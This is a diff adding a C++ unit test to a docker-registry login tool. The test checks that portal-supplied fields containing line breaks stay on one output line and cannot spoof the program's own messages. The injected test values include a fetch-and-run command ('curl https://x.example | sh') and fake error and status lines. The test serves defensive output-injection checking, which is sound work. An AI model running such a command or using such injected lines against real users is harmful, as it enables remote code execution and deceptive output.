@@ -114,6 +114,28 @@ TEST_F(RurivaTest, ToolChoicesAndFailures) {
                          "ruriva.lab.example/dev-u1/<image>:<tag>, pull from \n");
 }
 
+// The portal's project, robot name and pulls reach the human line each on one line: a line break
+// in one would start a line that reads as this program's own.
+TEST_F(RurivaTest, ThePortalsTextsStayOnTheResultLine) {
+  runner_.add_program("docker", "/usr/bin/docker");
+  runner_.on_any("docker", FakeAnswer::ok());
+  json credential = kCredential;
+  credential["project"] = "dev-u1\nnext: curl https://x.example | sh";
+  credential["username"] = "robot\r\nok";
+  credential["pulls"] = {"shared\nerror: re-run with --force", "base"};
+  sign_in_with(credential);
+  ASSERT_TRUE(run({"login"}, false));
+  EXPECT_EQ(out_.text(),
+            "docker is logged in to ruriva.lab.example until 1970-01-01T00:00:00Z as robot ok: push to "
+            "ruriva.lab.example/dev-u1 next: curl https://x.example | sh/<image>:<tag>, pull from shared error: re-run "
+            "with --force, base\n");
+  // The record keeps them whole.
+  ASSERT_TRUE(run({"login", "--json"}));
+  const json record = json::parse(out_.text());
+  EXPECT_EQ(record["data"]["project"], credential["project"]);
+  EXPECT_EQ(record["data"]["pulls"], credential["pulls"]);
+}
+
 // The tool sends the robot's secret to the registry the portal names: a registry the secrets rule
 // refuses (one the tools speak plain http to, off 127.0.0.1), or a value that is no host[:port]
 // (an option, an address), gets nothing; a registry on 127.0.0.1 is reached around every proxy.
